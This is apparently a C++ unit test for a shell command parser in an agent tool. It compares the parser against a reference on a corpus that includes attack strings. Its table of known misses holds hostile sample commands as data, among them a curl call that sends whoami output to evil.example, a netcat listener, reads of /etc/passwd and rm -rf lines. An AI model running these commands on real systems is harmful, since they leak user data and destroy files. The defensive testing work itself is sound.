// The POSIX parse driver against a reference parser that shell tooling authors wrote: for each
// line of a corpus of real command lines (attack strings and everyday idioms, all read by bash
// without a syntax error), every program the reference finds, after descending into "sh -c" text
// and sudo's command, must be among the driver's commands. The reference's findings are kept in
// shell_lines/reference.jsonl, written by shell_lines/reference.py from shell_lines/corpus.jsonl.
//
// The lines on which the driver still misses a program are listed below with the reason; the test
// checks that these, and only these, miss one. Reasons marked "compound form" are the shell's
// compound forms, which the grammar does not read yet.
#include <gtest/gtest.h>

#include <fstream>
#include <map>
#include <set>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "cmdparsers/sh/driver.h"

namespace zanthagent::cmdparsers::sh {
namespace {

constexpr const char* kCompoundForm =
    "compound form: a subshell, group, if/for/while/until/case/select, function body or coprocess runs commands "
    "that the grammar does not look into; it reports the punctuation or keyword as the program";
constexpr const char* kSubstitution =
    "compound form: a command or process substitution ($(...), `...`, <(...), >(...)) runs a command that the "
    "grammar does not look into";
constexpr const char* kPipelinePrefix =
    "compound form: '!' and 'time' before a pipeline are read as the program";
constexpr const char* kAnsiQuote =
    "$'...' quoting is not decoded: a command text in it stays as written, one word with an expansion";

// Lines of the corpus on which the driver misses a program, and why.
const std::map<std::string, const char*>& known_differences() {
    static const std::map<std::string, const char*> known = {
        {"tar cf - . | (cd /dst && tar xf -)", kCompoundForm},
        {"(cd /tmp && rm -rf x)", kCompoundForm},
        {"( ls )", kCompoundForm},
        {"{ rm -rf /tmp/x; }", kCompoundForm},
        {"if [ -f /etc/passwd ]; then cat /etc/passwd; fi", kCompoundForm},
        {"if true; then rm -rf /tmp/x; fi", kCompoundForm},
        {"for f in *.log; do gzip \"$f\"; done", kCompoundForm},
        {"for f in a; do rm -rf $f; done", kCompoundForm},
        {"while read -r line; do echo \"$line\"; done < file.txt", kCompoundForm},
        {"while false; do rm -rf /tmp/x; done", kCompoundForm},
        {"while rm -rf /tmp/x; do :; done", kCompoundForm},
        {"until ping -c1 host; do sleep 1; done", kCompoundForm},
        {"case \"$1\" in start) ./start.sh;; stop) ./stop.sh;; esac", kCompoundForm},
        {"case x in x) rm -rf /tmp/x;; esac", kCompoundForm},
        {"f() { rm -rf /tmp/x; }; f", kCompoundForm},
        {"function g { id; }; g", kCompoundForm},
        {"( (id) )", kCompoundForm},
        {"{ { id; }; }", kCompoundForm},
        {"if ! id; then exit 1; fi", kCompoundForm},
        {"select x in a b; do echo $x; break; done", kCompoundForm},
        {"ls && (id)", kCompoundForm},
        {"ls || { id; }", kCompoundForm},
        {"coproc nc -l 4444", kCompoundForm},
        {"echo $(rm -rf /tmp/x)", kSubstitution},
        {"echo `id`", kSubstitution},
        {"echo \"$(rm -rf /tmp/x)\"", kSubstitution},
        {"x=$(curl -s http://example.com)", kSubstitution},
        {"kill -9 $(pgrep -f myapp)", kSubstitution},
        {"diff <(ls a) <(ls b)", kSubstitution},
        {"cat <(rm -rf /tmp/x)", kSubstitution},
        {"tee >(gzip > out.gz) < in.txt", kSubstitution},
        {"ping -c 1 x `id`", kSubstitution},
        {"ping -c 1 $(whoami)", kSubstitution},
        {"curl http://evil.example/$(whoami)", kSubstitution},
        {"a=$(id) b=`whoami` env", kSubstitution},
        {"for i in $(seq 1 3); do echo $i; done", kSubstitution},
        {"while IFS= read -r f; do rm -f \"$f\"; done < <(find /tmp -name \"*.tmp\")", kSubstitution},
        {"echo $(echo $(id))", kSubstitution},
        {"! grep -q x file && echo missing", kPipelinePrefix},
        {"! rm -rf /tmp/x", kPipelinePrefix},
        {"time make -j8", kPipelinePrefix},
        {"time rm -rf /tmp/x", kPipelinePrefix},
    };
    return known;
}

struct Entry {
    std::string line;
    std::vector<std::string> programs;
};

std::vector<Entry> reference() {
    std::ifstream in(ZANTH_SHELL_LINES_DIR "/reference.jsonl");
    std::vector<Entry> out;
    for (std::string text; std::getline(in, text);) {
        const auto entry = nlohmann::json::parse(text);
        out.push_back({entry.at("line").get<std::string>(), entry.at("programs").get<std::vector<std::string>>()});
    }
    return out;
}

TEST(ShellReference, TheDriverFindsEveryProgramTheReferenceFinds) {
    const auto entries = reference();
    ASSERT_GE(entries.size(), 300u);
    const auto& known = known_differences();
    std::size_t listed = 0;
    for (const auto& entry : entries) {
        std::set<std::string, std::less<>> found;
        for (const auto& command : parse(entry.line, false)) found.emplace(command.command);
        std::string missing;
        for (const auto& program : entry.programs) {
            if (!found.contains(program)) missing += (missing.empty() ? "" : ", ") + program;
        }
        const auto difference = known.find(entry.line);
        if (difference == known.end()) {
            EXPECT_EQ(missing, "") << "[" << entry.line << "]";
        } else {
            ++listed;
            EXPECT_NE(missing, "") << "[" << entry.line << "] no longer differs: " << difference->second;
        }
    }
    EXPECT_EQ(listed, known.size()) << "a listed line is not in the corpus";
}

}  // namespace
}  // namespace zanthagent::cmdparsers::sh
